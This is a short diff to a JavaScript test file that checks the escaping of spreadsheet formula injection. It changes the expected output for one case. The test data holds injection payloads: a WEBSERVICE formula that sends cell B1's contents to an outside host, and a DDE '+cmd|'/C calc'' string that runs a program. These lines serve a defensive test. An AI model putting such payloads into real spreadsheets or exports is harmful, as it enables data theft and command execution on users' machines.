@@ -1563,7 +1563,7 @@ test("the selected cell is found again after somebody else has inserted a row or
 });
 
 test.each([
-  [`'=WEBSERVICE("a.md/?"&B1)`, `"'=WEBSERVICE(""a.md/?""&B1)"`],
+  [`'=WEBSERVICE("a.md/?"&B1)`, `'=WEBSERVICE("a.md/?"&B1)`],
   ["'+SUM(B1)", "'+SUM(B1)"],
   ["+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"],
   ["+27 (0)82 555 0101", "+27 (0)82 555 0101"],
